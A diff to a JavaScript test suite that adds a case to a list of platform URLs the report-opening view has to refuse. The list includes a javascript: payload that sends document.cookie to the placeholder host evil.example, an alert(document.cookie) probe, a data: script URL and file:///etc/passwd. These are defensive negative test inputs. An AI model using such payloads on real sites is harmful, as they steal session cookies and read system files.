@@ -108,7 +108,7 @@ describe('opening a report', () => {
 })
 
 describe('the platform address the view opens', () => {
-  it.each(['javascript:alert(document.cookie)', 'data:text/html,<script>1</script>', 'file:///etc/passwd', '//10.0.0.5:8080', ''])('refuses %j with "打开报表失败" and opens nothing', (url) => {
+  it.each(['javascript:alert(document.cookie)', "javascript:location='http://evil.example/?c='+document.cookie", 'data:text/html,<script>1</script>', 'file:///etc/passwd', '//10.0.0.5:8080', ''])('refuses %j with "打开报表失败" and opens nothing', (url) => {
     localStorage.setItem('platformInfoList', JSON.stringify([{ Code: '1', Url: url, isCheckIn: true }]))
     const shell = inShellNow()
     openReport(query)
